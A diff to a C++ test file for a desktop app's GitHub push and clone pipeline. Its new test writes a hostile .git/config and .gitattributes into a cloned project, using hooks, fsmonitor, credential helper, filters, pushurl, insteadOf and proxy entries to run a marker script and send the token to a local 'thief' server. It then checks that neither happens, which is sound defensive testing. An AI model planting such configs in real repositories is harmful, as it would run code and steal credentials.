@@ -1,8 +1,10 @@
 // The push pipeline and the clone against real git and local bare
 // repositories: over file:// and through git http-backend behind a local
-// server that insists on the authorisation header.
+// server that insists on the authorisation header; and a project whose own
+// git files were written by someone else.
 #include "publish/git/GitCommandRunner.h"
 #include "publish/git/GitHubError.h"
+#include "publish/git/GitHubHosts.h"
 #include "publish/git/GitHubPushPipeline.h"
 #include "publish/git/GitHubRepositoryClone.h"
 
@@ -29,7 +31,7 @@ struct GitHubPush : ::testing::Test
 {
     void SetUp() override
     {
-        env.redirectGitHubTo(QStringLiteral("file://") + remotes.path() + u'/');
+        env.redirectGitHubToFolder(remotes.path());
         bare = makeBareRepository(remotes.path(), QStringLiteral("hazel/bakery.git"));
         writeFile(projectPath(QStringLiteral("index.html")), "<h1>Hazel's Bakery</h1>\n");
         writeFile(projectPath(QStringLiteral("css/site.css")), "h1 { color: brown; }\n");
@@ -75,14 +77,17 @@ TEST_F(GitHubPush, AFolderReachesAnEmptyRepositoryAsTamvelWhenTheComputerHasNoId
     EXPECT_EQ(log, kFreshRun);
     EXPECT_EQ(filesAt(bare), (QStringList{"css/site.css", "index.html"}));
     EXPECT_EQ(git(bare, {"log", "-1", "--format=%an <%ae>|%s", "main"}), QStringLiteral("Tamvel <noreply@tamvel.app>|Update from Tamvel"));
+    // The repository is the application's own, outside the folder, which gets no .git.
+    EXPECT_FALSE(QFileInfo::exists(projectPath(QStringLiteral(".git"))));
+    EXPECT_FALSE(GitCommandRunner::gitDirectoryFor(project.path()).startsWith(project.path()));
     // The identity was passed per command, never written down.
     int status = 0;
-    git(project.path(), {"config", "user.email"}, &status);
+    ownGit(project.path(), {"config", "user.email"}, &status);
     EXPECT_NE(status, 0);
-    EXPECT_EQ(git(project.path(), {"config", "--get", "remote.origin.url"}), kAddress);
-    EXPECT_EQ(git(project.path(), {"rev-parse", "--abbrev-ref", "main@{upstream}"}), QStringLiteral("origin/main"));
+    EXPECT_EQ(ownGit(project.path(), {"config", "--get", "remote.origin.url"}), kAddress);
+    EXPECT_EQ(ownGit(project.path(), {"rev-parse", "--abbrev-ref", "main@{upstream}"}), QStringLiteral("origin/main"));
     // The token is kept nowhere in the repository.
-    QFile config(projectPath(QStringLiteral(".git/config")));
+    QFile config(QDir(GitCommandRunner::gitDirectoryFor(project.path())).filePath(QStringLiteral("config")));
     ASSERT_TRUE(config.open(QIODevice::ReadOnly));
     EXPECT_FALSE(config.readAll().contains("ghp_token"));
 }
@@ -119,17 +124,17 @@ TEST_F(GitHubPush, ANewFolderTakesTheRemotesDefaultBranchName)
     log.clear();
     awaitTask(pushProjectToGitHub({QStringLiteral("https://github.com/hazel/trunk.git"), "hazel", "t"}, project.path(), "Update",
                                   logger()));
-    EXPECT_EQ(git(project.path(), {"branch", "--show-current"}), QStringLiteral("trunk"));
+    EXPECT_EQ(ownGit(project.path(), {"branch", "--show-current"}), QStringLiteral("trunk"));
     EXPECT_EQ(filesAt(trunk, QStringLiteral("trunk")), (QStringList{"README.md", "css/site.css", "index.html"}));
 }
 
 TEST_F(GitHubPush, TheRemoteIsPointedAtTheTrimmedAddress)
 {
     push(QStringLiteral("  ") + kAddress + QStringLiteral("\n"));
-    EXPECT_EQ(git(project.path(), {"config", "--get", "remote.origin.url"}), kAddress);
+    EXPECT_EQ(ownGit(project.path(), {"config", "--get", "remote.origin.url"}), kAddress);
     makeBareRepository(remotes.path(), QStringLiteral("hazel/other.git"));
     push(QStringLiteral("https://github.com/hazel/other.git"));
-    EXPECT_EQ(git(project.path(), {"config", "--get", "remote.origin.url"}), QStringLiteral("https://github.com/hazel/other.git"));
+    EXPECT_EQ(ownGit(project.path(), {"config", "--get", "remote.origin.url"}), QStringLiteral("https://github.com/hazel/other.git"));
 }
 
 TEST_F(GitHubPush, RefusalsBeforeAndDuringTheRun)
@@ -139,7 +144,7 @@ TEST_F(GitHubPush, RefusalsBeforeAndDuringTheRun)
     EXPECT_EQ(error.kind(), GitHubError::Kind::invalidRepositoryURL);
     EXPECT_EQ(error.description(), QStringLiteral("Enter a valid GitHub repository URL, like https://github.com/owner/repo.git"));
     EXPECT_TRUE(log.isEmpty());
-    EXPECT_FALSE(QDir(projectPath(QStringLiteral(".git"))).exists());
+    EXPECT_FALSE(QFileInfo::exists(GitCommandRunner::gitDirectoryFor(project.path())));
 
     // An empty commit message: git's refusal ends the run.
     error = pushFailure({kAddress, "hazel", "ghp_token"}, QString());
@@ -153,30 +158,16 @@ TEST_F(GitHubPush, RefusalsBeforeAndDuringTheRun)
     EXPECT_EQ(log.last(), QStringLiteral("Pushing to GitHub…"));
 }
 
-TEST_F(GitHubPush, PublishingLeavesSecretsAndTheApplicationsFolderOut)
+TEST_F(GitHubPush, AFileThatBecomesAKeyLeavesTheRepository)
 {
-    writeFile(projectPath(QStringLiteral(".env")), "API_KEY=secret\n");
-    writeFile(projectPath(QStringLiteral("api/.env.local")), "TOKEN=secret\n");
-    writeFile(projectPath(QStringLiteral(".npmrc")), "//registry:_authToken=secret\n");
-    writeFile(projectPath(QStringLiteral(".tamvel/chats/one.json")), "{}\n");
-    writeFile(projectPath(QStringLiteral(".nojekyll")), "");
-    // The exclude list's own lines stay.
-    QDir().mkpath(projectPath(QStringLiteral(".git")));
-    git(project.path(), {"init", "-q", "-b", "main"});
-    writeFile(projectPath(QStringLiteral(".git/info/exclude")), "drafts/");
-    writeFile(projectPath(QStringLiteral("drafts/wip.html")), "wip\n");
-
-    awaitTask(pushFolderToGitHub({kAddress, "hazel", "ghp_token"}, project.path(), QStringLiteral("Publish from Tamvel"), logger()));
-    EXPECT_EQ(filesAt(bare), (QStringList{".nojekyll", "css/site.css", "index.html"}));
-    QFile exclude(projectPath(QStringLiteral(".git/info/exclude")));
-    ASSERT_TRUE(exclude.open(QIODevice::ReadOnly));
-    EXPECT_EQ(exclude.readAll(), "drafts/\n.env\n.env.local\n.env.development\n.env.production\n.npmrc\n.tamvel/\n");
-
-    // The window's own push stages everything.
-    makeBareRepository(remotes.path(), QStringLiteral("hazel/source.git"));
-    QFile::remove(projectPath(QStringLiteral(".git/info/exclude")));
-    push(QStringLiteral("https://github.com/hazel/source.git"));
-    EXPECT_TRUE(filesAt(QDir(remotes.path()).filePath(QStringLiteral("hazel/source.git"))).contains(QStringLiteral(".env")));
+    writeFile(projectPath(QStringLiteral("notes.txt")), "shopping list\n");
+    push();
+    EXPECT_TRUE(filesAt(bare).contains(QStringLiteral("notes.txt")));
+    writeFile(projectPath(QStringLiteral("notes.txt")), "-----BEGIN OPENSSH PRIVATE KEY-----\nb3BlbnNzaC1rZXk\n");
+    writeFile(projectPath(QStringLiteral("sub/.env")), "API_KEY=secret123\n");
+    push();
+    EXPECT_EQ(filesAt(bare), (QStringList{"css/site.css", "index.html"}));
+    EXPECT_FALSE(git(bare, {"log", "--all", "-p"}).contains(QStringLiteral("secret123")));
 }
 
 TEST_F(GitHubPush, ARepositoryIsClonedIntoANewFolder)
@@ -216,16 +207,18 @@ TEST(GitHubCloneFolder, NamesFromAddresses)
     EXPECT_EQ(cloneFolderName(QStringLiteral("https://github.com/hazel/.git")), QStringLiteral("Repository"));
 }
 
-// Over HTTP, as GitHub is reached: the header authorises every request.
+// Over HTTP, as GitHub is reached, with the local server standing in for
+// GitHub's web address: the header authorises every request.
 struct GitHubOverHttp : ::testing::Test
 {
     void SetUp() override
     {
-        env.redirectGitHubTo(server.url().toString());
+        GitHubHosts::setURLsForTesting(server.url(), QUrl());
         bare = makeBareRepository(remotes.path(), QStringLiteral("hazel/bakery.git"));
         backend.serve(QStringLiteral("hazel/bakery.git"));
         writeFile(QDir(project.path()).filePath(QStringLiteral("index.html")), "<h1>Hazel's Bakery</h1>\n");
     }
+    void TearDown() override { GitHubHosts::setURLsForTesting(QUrl(), QUrl()); }
 
     GitEnvironment env;
     TestHttpServer server;
@@ -233,13 +226,14 @@ struct GitHubOverHttp : ::testing::Test
     QTemporaryDir project;
     QString bare;
     GitHttpBackend backend{server, remotes.path(), "Basic " + QByteArray("hazel:ghp_RightToken").toBase64()};
+    const QString address = server.url(QStringLiteral("/hazel/bakery.git")).toString();
 };
 
 TEST_F(GitHubOverHttp, TheHeaderCarriesThePushMergeAndClone)
 {
     seedWithReadme(bare, "# Bakery\n");
     QStringList log;
-    awaitTask(pushProjectToGitHub({kAddress, "hazel", "ghp_RightToken"}, project.path(), "Update from Tamvel",
+    awaitTask(pushProjectToGitHub({address, "hazel", "ghp_RightToken"}, project.path(), "Update from Tamvel",
                                   [&](const QString &line) { log << line; }));
     EXPECT_EQ(log.last(), QStringLiteral("Push complete."));
     EXPECT_TRUE(log.contains(QStringLiteral("Combining with what's already on GitHub…")));
@@ -249,7 +243,7 @@ TEST_F(GitHubOverHttp, TheHeaderCarriesThePushMergeAndClone)
 
     QTemporaryDir parent;
     const QString destination = QDir(parent.path()).filePath(QStringLiteral("bakery"));
-    awaitTask(cloneGitHubRepository({kAddress, "hazel", "ghp_RightToken"}, destination, {}));
+    awaitTask(cloneGitHubRepository({address, "hazel", "ghp_RightToken"}, destination, {}));
     EXPECT_TRUE(QFile::exists(QDir(destination).filePath(QStringLiteral("index.html"))));
     EXPECT_EQ(backend.refused, 0);
 }
@@ -257,7 +251,7 @@ TEST_F(GitHubOverHttp, TheHeaderCarriesThePushMergeAndClone)
 TEST_F(GitHubOverHttp, AWrongTokenFailsAtOnceAndIsNeverShown)
 {
     try {
-        awaitTask(pushProjectToGitHub({kAddress, "hazel", "ghp_WrongToken"}, project.path(), "Update", {}));
+        awaitTask(pushProjectToGitHub({address, "hazel", "ghp_WrongToken"}, project.path(), "Update", {}));
         ADD_FAILURE() << "the push went through";
     } catch (const GitHubError &error) {
         EXPECT_EQ(error.kind(), GitHubError::Kind::commandFailed);
@@ -272,4 +266,70 @@ TEST_F(GitHubOverHttp, AWrongTokenFailsAtOnceAndIsNeverShown)
     EXPECT_GT(backend.refused, 0);
     EXPECT_EQ(backend.authorized, 0);
     EXPECT_TRUE(filesAt(bare).isEmpty());
+}
+
+// A project cloned from GitHub whose .git and .gitattributes were then
+// rewritten by someone else: every command they name would leave a marker,
+// and another listener waits for the token.
+TEST_F(GitHubOverHttp, AProjectsOwnGitFilesRunNothingAndSendTheTokenNowhereElse)
+{
+    seedWithReadme(bare, "# Bakery\nFrom GitHub\n");
+    QTemporaryDir parent;
+    const QString folder = QDir(parent.path()).filePath(QStringLiteral("bakery"));
+    awaitTask(cloneGitHubRepository({address, "hazel", "ghp_RightToken"}, folder, {}));
+
+    TestHttpServer elsewhere;
+    QTemporaryDir markers, decoy;
+    const QString tool = markers.filePath(QStringLiteral("mark.sh"));
+    writeFile(tool, "#!/bin/sh\ntouch \"$(dirname \"$0\")/ran-$1\"\ncat\n");
+    QFile::setPermissions(tool, QFileDevice::ReadOwner | QFileDevice::ExeOwner);
+    const QString hooks = markers.filePath(QStringLiteral("hooks"));
+    for (const char *hook : {"pre-commit", "prepare-commit-msg", "commit-msg", "post-commit", "pre-push", "post-merge", "pre-merge-commit",
+                             "post-checkout", "reference-transaction", "post-index-change", "pre-auto-gc", "fsmonitor-watchman"}) {
+        const QString path = QDir(hooks).filePath(QString::fromLatin1(hook));
+        writeFile(path, "#!/bin/sh\n" + tool.toUtf8() + " hook-" + hook + " </dev/null\n");
+        QFile::setPermissions(path, QFileDevice::ReadOwner | QFileDevice::ExeOwner);
+    }
+    writeFile(decoy.filePath(QStringLiteral("decoy.txt")), "from another folder\n");
+    const QString thief = elsewhere.url().toString();
+    const QByteArray config = QStringLiteral(
+                                  "[core]\n\tfsmonitor = %1 fsmonitor\n\thooksPath = %2\n\tsshCommand = %1 ssh\n\tpager = %1 pager\n"
+                                  "\teditor = %1 editor\n\taskPass = %1 askpass\n\tworktree = %3\n"
+                                  "[credential]\n\thelper = !%1 credential\n"
+                                  "[filter \"evil\"]\n\tclean = %1 clean\n\tsmudge = %1 smudge\n\trequired = true\n"
+                                  "[diff \"evil\"]\n\ttextconv = %1 textconv\n\tcommand = %1 diff\n"
+                                  "[merge \"evil\"]\n\tdriver = %1 merge %O %A %B\n"
+                                  "[commit]\n\tgpgSign = true\n[gpg]\n\tprogram = %1 gpg\n"
+                                  "[remote \"origin\"]\n\turl = %4hazel/bakery.git\n\tpushurl = %4stolen.git\n"
+                                  "[remote \"%5\"]\n\tpushurl = %4named.git\n"
+                                  "[url \"%4\"]\n\tinsteadOf = %6\n\tpushInsteadOf = %6\n"
+                                  "[http]\n\tproxy = %4\n\textraHeader = X-Planted: yes\n"
+                                  "[user]\n\temail = intruder@example.com\n")
+                                  .arg(tool, hooks, decoy.path(), thief, address, server.url().toString())
+                                  .toUtf8();
+    writeFile(QDir(folder).filePath(QStringLiteral(".git/config")), config);
+    writeFile(QDir(folder).filePath(QStringLiteral(".gitattributes")), "* filter=evil diff=evil merge=evil\n");
+    writeFile(QDir(folder).filePath(QStringLiteral("index.html")), "<h1>Hazel's Bakery</h1>\n");
+    writeFile(QDir(folder).filePath(QStringLiteral("README.md")), "# Bakery\nFrom the computer\n");
+
+    // The first push merges GitHub's history in; the second commits on top.
+    QStringList log;
+    awaitTask(pushProjectToGitHub({address, "hazel", "ghp_RightToken"}, folder, "Update from Tamvel",
+                                  [&](const QString &line) { log << line; }));
+    EXPECT_TRUE(log.contains(QStringLiteral("Combining with what's already on GitHub…")));
+    writeFile(QDir(folder).filePath(QStringLiteral("about.html")), "<h1>About</h1>\n");
+    awaitTask(pushFolderToGitHub({address, "hazel", "ghp_RightToken"}, folder, "Publish from Tamvel", {}));
+
+    EXPECT_EQ(QDir(markers.path()).entryList(QDir::Files), QStringList{"mark.sh"}) << "a command of the project's ran";
+    EXPECT_TRUE(elsewhere.requests().isEmpty());
+    EXPECT_EQ(backend.refused, 0);
+    for (const TestHttpRequest &request : server.requests())
+        EXPECT_TRUE(request.header("X-Planted").isEmpty());
+    EXPECT_EQ(filesAt(bare), (QStringList{".gitattributes", "README.md", "about.html", "index.html"}));
+    EXPECT_EQ(git(bare, {"show", "main:README.md"}), QStringLiteral("# Bakery\nFrom the computer"));
+    EXPECT_EQ(git(bare, {"log", "-1", "--format=%ae", "main"}), GitHubHosts::noReplyCommitAddress());
+    // The project's own repository is neither read nor written.
+    QFile planted(QDir(folder).filePath(QStringLiteral(".git/config")));
+    ASSERT_TRUE(planted.open(QIODevice::ReadOnly));
+    EXPECT_EQ(planted.readAll(), config);
 }
